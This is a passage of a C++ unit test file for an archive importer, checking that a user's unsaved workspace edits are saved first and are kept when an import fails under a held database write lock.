    into = target->mainContext();
    EXPECT_EQ(into->count<Connection>(), 1);
    EXPECT_EQ(into->count<Tag>(), 0);
    EXPECT_EQ(into->count<Workspace>(), 1);
}

// What the context held unsaved goes first, in a save of its own, so a failed import takes back
// only what the import made.
TEST_F(ImportTest, UnsavedEditsAreSavedFirstAndKeptWhenTheImportFails) {
    into->insert(new Workspace(fixedId(70), QStringLiteral("mine"), false, 0));
    const LibraryArchive first = oneConnection(connectionRecord(40));
    ASSERT_FALSE(first.workspaceNotes.has_value());
    const LibraryImporter::ImportCounts counts = import(first);
    EXPECT_EQ(counts.connections, 1);
    EXPECT_EQ(counts.notes, 0) << "a file without notes";
    EXPECT_FALSE(into->hasChanges());

    auto* pending = new Workspace(fixedId(71), QStringLiteral("pending"), false, 0);
    into->insert(pending);
    {
        orveltest::LockingCli lock(targetPath, orveltest::writeLockStatements(), "BEGIN IMMEDIATE");
        ASSERT_TRUE(lock.held);
        auto result = LibraryImporter::importArchive(oneConnection(connectionRecord(41)), into, kImportedAt);
        ASSERT_TRUE(std::holds_alternative<StoreError>(result));
    }
    EXPECT_TRUE(into->hasChanges()) << "the person's own edit is still there to save";
    EXPECT_EQ(pending->name(), QStringLiteral("pending"));
    EXPECT_FALSE(in<Connection>(fixedId(41)));
    ASSERT_FALSE(into->save());

    target.reset();
    target = storetest::open(targetPath, 200);
    into = target->mainContext();
    EXPECT_EQ(into->count<Workspace>(), 2);
    EXPECT_EQ(into->count<Connection>(), 1);
    EXPECT_TRUE(in<Workspace>(fixedId(70)));
    EXPECT_TRUE(in<Workspace>(fixedId(71)));
}

}  // namespace archive_test
